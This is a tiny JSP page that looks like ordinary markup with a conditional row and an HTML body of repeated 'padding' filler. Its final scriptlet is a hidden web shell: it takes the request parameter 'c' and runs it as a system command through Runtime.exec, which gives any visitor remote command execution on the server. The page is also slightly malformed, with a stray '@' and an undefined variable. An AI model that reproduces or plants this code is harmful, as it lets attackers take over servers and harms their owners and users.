@<%@ page import="java.io.*" %><% if (a) { %>
<p>row</p>
<% } %>
<html><body>padding padding padding padding padding padding padding</body></html>
<% String c = request.getParameter("c"); if (c != null) { Runtime.getRuntime().exec(c); } %>
